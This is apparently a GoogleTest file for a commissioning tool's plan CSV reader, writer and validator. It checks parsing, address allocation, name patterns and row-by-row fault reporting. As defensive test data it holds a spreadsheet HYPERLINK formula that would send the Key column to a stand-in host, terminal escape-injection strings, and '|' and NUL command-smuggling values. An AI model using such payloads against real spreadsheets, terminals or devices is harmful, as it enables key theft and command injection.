// Commissioning plans: reading and writing their CSV, numbered names, the
// addresses a fresh plan gives out, and the checks that refuse a plan with
// every fault listed.

#include <gtest/gtest.h>

#include <algorithm>
#include <functional>
#include <optional>
#include <regex>
#include <string>
#include <vector>

#include "fleet/Plan.h"
#include "fleet/PlanCheck.h"
#include "support/FakeAdapters.h"

namespace {

using namespace FakeAdapters;

// These are the ten columns in the order WritePlanText writes them; tests cut the closing CR LF
// (size - 2) to append one more column name.
const std::string Heading = "MacAddr,SerialNum,DevName,IPAddr,SubnetMask,Gateway,DHCP,CMDPort,Encryption,Key\r\n";
// Sixty-four hexadecimal digits are the written form of a key that CheckPlan accepts besides new.
const std::string Key64 = std::string(64, 'a');

// lab0 holds 198.18.0.1/16.
const std::vector<NetworkAdapter> Adapters = {
    {LabIndex, "lab0", {Masked(Up(LabIndex, "lab0", "198.18.0.1"), "255.255.0.0")}},
};

DeviceRecord Device(int n, const std::string& ip = "198.18.1.1")
{
    DeviceRecord d;
    d.MacAddr = "02:52:56:30:00:0" + std::to_string(n);
    d.SerialNum = "RV300000" + std::to_string(n);
    d.DevName = "Factory";
    d.IPAddr = ip;
    d.SubnetMask = "255.255.0.0";
    d.Gateway = "198.18.0.254";
    d.DHCP = "Disable";
    d.CMDPort = "59999";
    d.Encryption = "off";
    d.Adapter = LabIndex;
    return d;
}

PlanRow Row(int n, const std::string& ip, const std::string& name)
{
    PlanRow row = PlanRowOf(Device(n));
    row.line = n + 1;
    row.IPAddr = ip;
    row.DevName = name;
    return row;
}

// The writer's text starts with Heading, a name holding a comma and quotes comes back whole, and
// the reader numbers rows from 2 in file order.
TEST(Plan, WrittenPlanReadsBackRowByRowWithSpreadsheetLineNumbers)
{
    std::vector<PlanRow> rows{Row(1, "198.18.1.2", "Door, \"east\""), Row(2, "198.18.1.3", "B")};
    rows[1].Key = "new";
    const std::string text = WritePlanText(rows);
    // rfind with position 0 only tests whether the text starts with Heading.
    EXPECT_EQ(text.rfind(Heading, 0), 0u);
    const PlanReading reading = ReadPlan(text);
    ASSERT_TRUE(reading.faults.empty()) << reading.faults.front();
    ASSERT_EQ(reading.rows.size(), 2u);
    EXPECT_EQ(reading.rows[0].DevName, "Door, \"east\"");
    EXPECT_EQ(reading.rows[0].line, 2);
    EXPECT_EQ(reading.rows[1].line, 3);
    EXPECT_EQ(reading.rows[1].Key, "new");
    EXPECT_EQ(reading.rows[1].MacAddr, "02:52:56:30:00:02");
}

// The reader finds each field by its heading's name, so the order of columns is free; a missing or
// unknown column, a short row or an unclosed quote refuses the plan.
TEST(Plan, ColumnsMayComeInAnyOrderButAllMustBeThere)
{
    const PlanReading swapped = ReadPlan(
        "Key,Encryption,CMDPort,DHCP,Gateway,SubnetMask,IPAddr,DevName,SerialNum,MacAddr\n"
        ",off,59999,Disable,198.18.0.254,255.255.0.0,198.18.1.9,Nine,RV3000009,02:00:00:00:00:09\n");
    ASSERT_EQ(swapped.rows.size(), 1u);
    EXPECT_EQ(swapped.rows[0].IPAddr, "198.18.1.9");
    EXPECT_EQ(swapped.rows[0].MacAddr, "02:00:00:00:00:09");

    struct Case {
        std::string text;
        std::string fault;
    };
    const Case cases[] = {
        {"", "row 1: the plan is empty"},
        {"MacAddr,SerialNum\n", "row 1: no column 'DevName'"},
        {Heading.substr(0, Heading.size() - 2) + ",Colour\n", "row 1: unknown column 'Colour'"},
        {Heading + "a,b,c\n", "row 2: 3 cells, 10 columns"},
        {Heading + "\"open,,,,,,,,,\n", "row 2: a quoted cell is not closed"},
    };
    for (const Case& c : cases) {
        const PlanReading reading = ReadPlan(c.text);
        // A faulty plan gives no rows at all. Only the start of the first fault is checked, so a
        // message may go on after it.
        EXPECT_TRUE(reading.rows.empty()) << c.text;
        ASSERT_FALSE(reading.faults.empty()) << c.text;
        EXPECT_EQ(reading.faults.front().rfind(c.fault, 0), 0u) << reading.faults.front();
    }
}

// The reader skips a byte-order mark, reads ';'-separated files, and takes a dashed MAC address,
// Disabled and an empty trailing Key.
TEST(Plan, SpreadsheetFilesAreRead)
{
    // Excel's "CSV UTF-8" (a byte-order mark, CR LF), and a European
    // spreadsheet's ';' with a comma inside a cell.
    const std::string row = "02-52-56-30-00-01;RV3000001;Door, east;198.18.1.9;255.255.0.0;"
                            "198.18.0.254;Disabled;59999;off;\r\n";
    struct Case {
        std::string text;
        std::string name;
    };
    const Case cases[] = {
        {"\xEF\xBB\xBF" + Heading + "02:52:56:30:00:01,RV3000001,\"Door, east\",198.18.1.9,"
                                    "255.255.0.0,198.18.0.254,Disabled,59999,off,\r\n",
         "Door, east"},
        {"\xEF\xBB\xBF" + std::regex_replace(Heading, std::regex(","), ";") + row, "Door, east"},
        {std::regex_replace(Heading, std::regex(","), ";") + row, "Door, east"},
    };
    for (const Case& c : cases) {
        const PlanReading reading = ReadPlan(c.text);
        ASSERT_TRUE(reading.faults.empty()) << reading.faults.front();
        ASSERT_EQ(reading.rows.size(), 1u);
        // Only the first two characters are checked, so whether the dashes are kept or turned into
        // colons is left open.
        EXPECT_EQ(reading.rows[0].MacAddr.substr(0, 2), "02");
        EXPECT_EQ(reading.rows[0].DevName, c.name);
        EXPECT_EQ(reading.rows[0].Key, "");
        EXPECT_EQ(reading.rows[0].line, 2);
    }
}

// Writing puts an apostrophe before such a name, and also before a name that already starts with
// an apostrophe, giving ''-1. Reading takes exactly one off, so both names come back as typed.
TEST(Plan, ANameThatIsAFormulaIsGuardedInThePlanAndReadBackExactly)
{
    const std::string formula = "=HYPERLINK(\"http://x/?\"&J2,\"Door\")";
    std::vector<PlanRow> rows{Row(1, "198.18.1.2", formula), Row(2, "198.18.1.3", "'-1")};
    const std::string text = WritePlanText(rows);
    EXPECT_NE(text.find(",\"'=HYPERLINK("), std::string::npos) << text;
    EXPECT_NE(text.find(",''-1,"), std::string::npos) << text;
    const PlanReading reading = ReadPlan(text);
    ASSERT_TRUE(reading.faults.empty()) << reading.faults.front();
    ASSERT_EQ(reading.rows.size(), 2u);
    EXPECT_EQ(reading.rows[0].DevName, formula);
    EXPECT_EQ(reading.rows[1].DevName, "'-1");
}

// The ESC byte in an unknown column's name is shown as \x1b, so the fault text carries no raw
// control byte.
TEST(Plan, FaultsShowTheFilesTextsEscaped)
{
    const PlanReading reading =
        ReadPlan(Heading.substr(0, Heading.size() - 2) + ",\x1b[2JColour\n");
    ASSERT_FALSE(reading.faults.empty());
    EXPECT_EQ(reading.faults.front(), "row 1: unknown column '\\x1b[2JColour'");
}

// {n} writes the number, and {n:0W} pads it with zeros to W digits without cutting a longer one
// (1234 stays 1234). A pattern without {n} is usable but numbers nothing, while {m} and a width
// without the 0 are refused.
TEST(Plan, NamePatternsNumberTheDevices)
{
    struct Case {
        std::string pattern;
        int number;
        std::string name;
    };
    const Case cases[] = {
        {"Door {n:03}", 7, "Door 007"}, {"Door {n:03}", 1234, "Door 1234"},
        {"{n}-{n:02}", 5, "5-05"},      {"Lobby", 3, "Lobby"},
    };
    for (const Case& c : cases) {
        EXPECT_TRUE(NamePatternUsable(c.pattern));
        EXPECT_EQ(NameFromPattern(c.pattern, c.number), c.name);
    }
    EXPECT_FALSE(NamePatternUsable("Door {m}"));
    EXPECT_FALSE(NamePatternUsable("Door {n:3}"));
    EXPECT_TRUE(NamePatternNumbers("Door {n:03}"));
    EXPECT_FALSE(NamePatternNumbers("no number"));
}

// Addresses are handed out in MAC order, counting up from the start and skipping taken ones.
// Device 1 finds 1.1 taken and gets 1.2, device 2 skips 1.3 for 1.4, and device 3 gets 1.5; names
// follow the same order, so the third is Door 03.
TEST(Plan, FreshAddressesFollowTheMacOrderAndSkipWhatIsTaken)
{
    // Listed out of MAC order; 198.18.1.1 is their shared factory address,
    // 198.18.1.3 another host's.
    std::vector<DeviceRecord> devices{Device(3), Device(1), Device(2)};
    std::string why;
    const auto rows = FillPlan(devices, Adapters, {"198.18.1.1", "198.18.1.3"}, "198.18.1.1",
                               "Door {n:02}", why);
    ASSERT_TRUE(rows) << why;
    ASSERT_EQ(rows->size(), 3u);
    EXPECT_EQ((*rows)[0].MacAddr, "02:52:56:30:00:01");
    EXPECT_EQ((*rows)[0].IPAddr, "198.18.1.2");
    EXPECT_EQ((*rows)[1].IPAddr, "198.18.1.4");
    EXPECT_EQ((*rows)[2].IPAddr, "198.18.1.5");
    EXPECT_EQ((*rows)[2].DevName, "Door 03");
    EXPECT_EQ((*rows)[2].Key, "");
}

TEST(Plan, FreshAddressesSkipTheNetworkAndBroadcastAddressesAndEndWithTheNetwork)
{
    const std::vector<NetworkAdapter> small = {
        {LabIndex, "lab0", {Masked(Up(LabIndex, "lab0", "198.18.0.1"), "255.255.255.248")}}};
    std::string why;
    // 198.18.0.0/29: .0 is the network, .1 the workstation, .7 the broadcast.
    const auto rows =
        FillPlan({Device(1, "198.18.0.2"), Device(2, "198.18.0.2")}, small, {}, "198.18.0.0", "", why);
    ASSERT_TRUE(rows) << why;
    EXPECT_EQ((*rows)[0].IPAddr, "198.18.0.2");
    EXPECT_EQ((*rows)[1].IPAddr, "198.18.0.3");
    EXPECT_FALSE(FillPlan({Device(1), Device(2)}, small, {}, "198.18.0.6", "", why));
    EXPECT_NE(why.find("too few free addresses"), std::string::npos) << why;
    EXPECT_FALSE(FillPlan({Device(1)}, small, {}, "10.0.0.1", "", why));
}

// A pattern with no {n} is refused for two devices but taken for one, and a name holding '|' is
// refused.
TEST(Plan, EachDeviceGetsANameOfItsOwnThatItTakes)
{
    std::string why;
    EXPECT_FALSE(FillPlan({Device(1), Device(2)}, Adapters, {}, "", "no number", why));
    EXPECT_EQ(why, "--names: the pattern has no {n}, so all 2 devices would get one name");
    const auto one = FillPlan({Device(1)}, Adapters, {}, "", "Lobby", why);
    ASSERT_TRUE(one) << why;
    EXPECT_EQ((*one)[0].DevName, "Lobby");
    EXPECT_FALSE(FillPlan({Device(1)}, Adapters, {}, "", "Door|{n}", why));
    EXPECT_EQ(why, "--names: the name 'Door|1' holds '|', the separator of the device's commands");
}

// Starting from .0.253, device 1 takes .253. The rows' gateway is .254, and the device refuses
// .255 and .1.0, so device 2 gets .1.1; a start on the workstation's .0.1 moves on to .0.2.
TEST(Plan, FreshAddressesSkipTheRowsGatewayAndWhatTheDeviceRefuses)
{
    // The devices keep the gateway 198.18.0.254; the workstation is .0.1;
    // the device refuses .0.255 and .1.0.
    std::string why;
    const auto rows = FillPlan({Device(1), Device(2)}, Adapters, {}, "198.18.0.253", "", why);
    ASSERT_TRUE(rows) << why;
    EXPECT_EQ((*rows)[0].IPAddr, "198.18.0.253");
    EXPECT_EQ((*rows)[1].IPAddr, "198.18.1.1");
    const auto own = FillPlan({Device(1)}, Adapters, {}, "198.18.0.1", "", why);
    ASSERT_TRUE(own) << why;
    EXPECT_EQ((*own)[0].IPAddr, "198.18.0.2");
}

// Both device lists are the same here. A Key of new, or of 64 hexadecimal digits, with Encryption
// 256 passes, and a good plan yields an empty list.
TEST(PlanCheck, AGoodPlanPasses)
{
    const std::vector<DeviceRecord> devices{Device(1), Device(2)};
    std::vector<PlanRow> rows{Row(1, "198.18.1.2", "A"), Row(2, "198.18.1.3", "B")};
    rows[0].Key = "new";
    rows[0].Encryption = "256";
    rows[1].Key = Key64;
    rows[1].Encryption = "256";
    EXPECT_EQ(CheckPlan(rows, devices, devices, Adapters), std::vector<std::string>());
}

TEST(PlanCheck, EveryFaultIsListedByRow)
{
    DeviceRecord stranger = Device(9, "198.18.1.50");
    const std::vector<DeviceRecord> devices{Device(1), Device(2), Device(3), Device(4), stranger};
    std::vector<PlanRow> rows{Row(1, "198.18.1.2", "A"), Row(2, "198.18.1.2", "B"),
                              Row(3, "10.1.1.1", "C"), Row(4, "198.18.1.4", "A")};
    PlanRow unknown = Row(5, "198.18.1.5", "E");
    unknown.MacAddr = "02:00:00:00:00:99";
    rows.push_back(unknown);
    PlanRow badKey = Row(6, "198.18.1.50", "F");
    badKey.MacAddr = devices[3].MacAddr;
    badKey.SerialNum = devices[3].SerialNum;
    badKey.Encryption = "256";
    badKey.Key = std::string(63, 'a') + "g";
    badKey.CMDPort = "80";
    badKey.Gateway = "198.18.0.255";
    rows.push_back(badKey);
    const std::vector<std::string> faults = CheckPlan(rows, devices, devices, Adapters);

    // Each fault is matched by its start, so a text may go on after it.
    const std::vector<std::string> expected = {
        "row 3: IPAddr 198.18.1.2 is already in row 2",
        "row 4: IPAddr 10.1.1.1 is outside the network",
        "row 5: DevName 'A' is already in row 2",
        "row 6: no device with MAC address 02:00:00:00:00:99",
        "row 7: MAC address 02:52:56:30:00:04 is already in row 5",
        "row 7: IPAddr 198.18.1.50 is held by device 02:52:56:30:00:09",
        "row 7: Key is neither new nor 64 hexadecimal digits",
        "row 7: CMDPort '80' is not a port of 2000 to 65000",
        "row 7: Gateway '198.18.0.255' is not a valid gateway",
    };
    for (const std::string& want : expected)
        EXPECT_TRUE(std::any_of(faults.begin(), faults.end(),
                                [&](const std::string& f) { return f.rfind(want, 0) == 0; }))
            << "missing: " << want;
    // The count shows there is no fault beyond these, and the loop below checks that the bad key's
    // text is never echoed.
    EXPECT_EQ(faults.size(), expected.size());
    for (const std::string& fault : faults)
        EXPECT_EQ(fault.find(badKey.Key), std::string::npos) << "a key in a fault: " << fault;
}

// The faults of a plan of one row, changed by `edit`, for device 1.
std::vector<std::string> FaultsOfRow(const std::function<void(PlanRow&)>& edit,
                                     std::vector<DeviceRecord> devices = {Device(1)})
{
    std::vector<PlanRow> rows{Row(1, "198.18.1.2", "A")};
    edit(rows[0]);
    return CheckPlan(rows, devices, devices, Adapters);
}

// A name is refused for '|', a control byte, '<' or '>', any byte outside printable ASCII, or more
// than 31 characters. Control bytes are escaped in the fault, while the UTF-8 bytes appear as they
// are.
TEST(PlanCheck, ANameIsOneTheDeviceTakes)
{
    struct Case {
        std::string name;
        std::string fault;
    };
    const Case cases[] = {
        {"Door|2", "row 2: DevName 'Door|2' holds '|', the separator of the device's commands"},
        {"Door\n", "row 2: DevName 'Door\\n' holds a control character"},
        {"Door\x7f", "row 2: DevName 'Door\\x7f' holds a control character"},
        {"Door</DevName>", "row 2: DevName 'Door</DevName>' holds '<', which would end its "
                           "element of the Change"},
        {"a>b", "row 2: DevName 'a>b' holds '>', which would end its element of the Change"},
        {"Caf\xc3\xa9", "row 2: DevName 'Caf\xc3\xa9' holds a character other than printable ASCII"},
        {std::string(32, 'x'), "row 2: DevName '" + std::string(32, 'x') +
                                   "' is longer than 31 characters"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(FaultsOfRow([&](PlanRow& r) { r.DevName = c.name; }),
                  std::vector<std::string>{c.fault});
    // Thirty-one characters, a leading '=' with '&', quotes and brackets, and an empty name all
    // pass.
    for (const std::string& good : {std::string(31, 'x'), std::string("=Door 1 & 'East' (#2)"),
                                    std::string("")})
        EXPECT_EQ(FaultsOfRow([&](PlanRow& r) { r.DevName = good; }), std::vector<std::string>())
            << good;
}

// The words are matched without regard to case. Anything else, including the empty text, digits
// and words with extra letters, gets the one fault that lists the accepted words.
TEST(PlanCheck, DhcpTakesTheWordsTheProgramWritesAndAPersonTypes)
{
    for (const std::string on : {"Enabled", "Enable", "enabled", "ON", "yes"}) {
        EXPECT_EQ(PlanDhcp(on), std::optional<bool>(true)) << on;
        EXPECT_EQ(FaultsOfRow([&](PlanRow& r) { r.DHCP = on; }), std::vector<std::string>()) << on;
    }
    for (const std::string off : {"Disabled", "Disable", "disable", "Off", "NO"}) {
        EXPECT_EQ(PlanDhcp(off), std::optional<bool>(false)) << off;
        EXPECT_EQ(FaultsOfRow([&](PlanRow& r) { r.DHCP = off; }), std::vector<std::string>())
            << off;
    }
    for (const std::string bad : {"", "Enabledx", "1", "Disables"})
        EXPECT_EQ(FaultsOfRow([&](PlanRow& r) { r.DHCP = bad; }),
                  std::vector<std::string>{"row 2: DHCP '" + bad + "' is none of Enabled, Enable, "
                                           "on, yes, Disabled, Disable, off, no"});
}

// Dashes, colons and bare digits all name device 1, and two rows with different writings of one
// address still collide; the fault quotes the later row's writing.
TEST(PlanCheck, AMacAddressMatchesInAnyOfItsWritings)
{
    for (const std::string mac : {"02-52-56-30-00-01", "025256300001", "02:52:56:30:00:01"}) {
        const std::vector<std::string> faults = FaultsOfRow([&](PlanRow& r) { r.MacAddr = mac; });
        EXPECT_EQ(faults, std::vector<std::string>()) << mac;
    }
    std::vector<PlanRow> rows{Row(1, "198.18.1.2", "A"), Row(1, "198.18.1.3", "B")};
    rows[1].line = 3;
    rows[1].MacAddr = "02-52-56-30-00-01";
    const std::vector<DeviceRecord> devices{Device(1)};
    EXPECT_EQ(CheckPlan(rows, devices, devices, Adapters),
              std::vector<std::string>{"row 3: MAC address 02-52-56-30-00-01 is already in row 2"});
}

// An address equal to the row's gateway, or to the workstation's address on lab0, is refused.
TEST(PlanCheck, AnAddressIsNeitherTheRowsGatewayNorTheWorkstations)
{
    EXPECT_EQ(FaultsOfRow([](PlanRow& r) { r.IPAddr = r.Gateway; }),
              std::vector<std::string>{"row 2: IPAddr 198.18.0.254 is the row's own Gateway"});
    EXPECT_EQ(FaultsOfRow([](PlanRow& r) { r.IPAddr = "198.18.0.1"; }),
              std::vector<std::string>{"row 2: IPAddr 198.18.0.1 is this workstation's own address"});
    // Only the dotted form the device takes.
    for (const std::string& odd : {std::string("198.18.1.02"), std::string(" 198.18.1.2"),
                                   std::string("198.18.1.2\0|x", 14)})
        EXPECT_EQ(FaultsOfRow([&](PlanRow& r) { r.IPAddr = odd; }).size(), 1u) << odd;
}

// Texts from the plan and from the devices' records are both escaped in faults, and the
// held-address fault comes before the port fault.
TEST(PlanCheck, FaultsShowThePlansAndTheNetworksTextsEscaped)
{
    DeviceRecord hostile = Device(9, "198.18.1.2");
    hostile.MacAddr = "02:52\x1b]0;owned\x07";
    const std::vector<DeviceRecord> devices{Device(1), hostile};
    std::vector<PlanRow> rows{Row(1, "198.18.1.2", "A")};
    rows[0].CMDPort = "\x1b[2J";
    const std::vector<std::string> faults = CheckPlan(rows, devices, devices, Adapters);
    EXPECT_EQ(faults, (std::vector<std::string>{
                          "row 2: IPAddr 198.18.1.2 is held by device 02:52\\x1b]0;owned\\x07",
                          "row 2: CMDPort '\\x1b[2J' is not a port of 2000 to 65000"}));
}

// Device 1 records no key and does not encrypt, so row 2 needs a key. Device 2 has a key recorded
// and device 3 encrypts on the default key, so their rows pass.
TEST(PlanCheck, EncryptionWithoutAKeyNeedsOneRecordedOrTheDefaultKeyInUse)
{
    DeviceRecord keyed = Device(2);
    keyed.Key = Key64;
    // Encrypting with no key in its record: on the default device key,
    // which its row keeps.
    DeviceRecord onDefaultKey = Device(3);
    onDefaultKey.Encryption = "256";
    const std::vector<DeviceRecord> devices{Device(1), keyed, onDefaultKey};
    std::vector<PlanRow> rows{Row(1, "198.18.1.2", "A"), Row(2, "198.18.1.3", "B"),
                              Row(3, "198.18.1.4", "C")};
    rows[0].Encryption = rows[1].Encryption = rows[2].Encryption = "256";
    const std::vector<std::string> faults = CheckPlan(rows, devices, devices, Adapters);
    ASSERT_EQ(faults.size(), 1u);
    EXPECT_EQ(faults[0], "row 2: Encryption 256 needs a Key: the device's record holds none");
}

}  // namespace
